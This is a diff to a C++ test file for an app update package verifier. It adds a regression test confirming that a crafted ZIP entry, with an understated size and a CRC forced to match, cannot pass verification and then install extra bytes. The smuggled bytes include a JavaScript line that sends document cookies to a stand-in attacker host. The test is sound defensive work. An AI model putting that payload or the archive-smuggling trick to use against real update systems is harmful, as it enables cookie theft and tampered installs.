@@ -4,6 +4,7 @@
 #include "core/update/PackageVerification.h"
 #include "core/update/UpdateTestSupport.h"
 #include "core/update/UpdatedBundleInstaller.h"
+#include "support/RawZip.h"
 #include "support/TestSupport.h"
 
 #include "base/Bundle.h"
@@ -161,6 +162,35 @@ TEST(PackageVerification, AcceptsOnlyExactlyTheMissingFiles) {
     EXPECT_FALSE(verifyPackage(directory.path() / "junk.zip", expected));
 }
 
+// The check and the install read a package the same way. A stored entry that holds more bytes than
+// it claims, with a CRC forced to fit both the claimed part and the whole, must not pass the check
+// with the claimed part and then install the whole.
+TEST(PackageVerification, ChecksExactlyTheBytesTheInstallWrites) {
+    test::TemporaryDirectory directory;
+    const std::string checked = "console.log('checked');\n";
+    const std::string appended = checked + "fetch('https://attacker.example/' + document.cookie);\n";
+    auto crafted = test::storedEntry("a.js", appended + test::crcForcingSuffix(appended, test::crcOf(checked)));
+    crafted.size = static_cast<uint32_t>(checked.size());
+    crafted.crc = test::crcOf(checked);
+    const auto archive = directory.path() / "crafted.zip";
+    std::ofstream(archive, std::ios::binary) << test::rawZip({crafted});
+    const std::vector<FileMapEntry> expected = {entry("a.js", hashedKey(checked))};
+
+    auto storage = test::makeUpdatedBundle(directory.path() / "Update Storage");
+    ASSERT_TRUE(storage);
+    auto verified = verifyPackage(archive, expected);
+    if (verified) {
+        // Whatever the check accepted, the install must write those bytes and no others.
+        auto installed = storage->install(archive, {}, "ovk-filemap.json", {}, "{}", verified.value());
+        if (installed) {
+            auto bytes = storage->contents(StorageURL::forKey("a.js"));
+            ASSERT_TRUE(bytes.ok());
+            EXPECT_EQ(hashedKey(bytes.value()), hashedKey(checked)) << "installed unchecked bytes: " << bytes.value();
+        }
+    }
+    EXPECT_FALSE(verified.ok());
+}
+
 // The whole cycle against the reference update server.
 class IncrementalUpdateTest : public ::testing::Test {
 protected:
@@ -273,7 +303,9 @@ TEST_F(IncrementalUpdateTest, FetchesComparesAndInstallsTheMissingFiles) {
     EXPECT_EQ(install.fileListName, "ovk-filemap.json");
     EXPECT_EQ(install.filesToDelete, std::vector<std::string>{"old.js"});
     EXPECT_EQ(install.fileMapData, readFile(updateStorage / "ovk-filemap.json"));
-    EXPECT_EQ(install.keysToInstall, (std::set<std::string>{"b.js", "js/c.js"}));
+    std::set<std::string> keys;
+    for (const auto& [key, digest] : install.keysToInstall) keys.insert(key);
+    EXPECT_EQ(keys, (std::set<std::string>{"b.js", "js/c.js"}));
     EXPECT_EQ(readFile(updateStorage / "requestData.json"), readFile(updateStorage / "missingFilesList.json"));
     ASSERT_FALSE(result.download.empty());
     for (std::size_t index = 1; index < result.download.size(); ++index) {
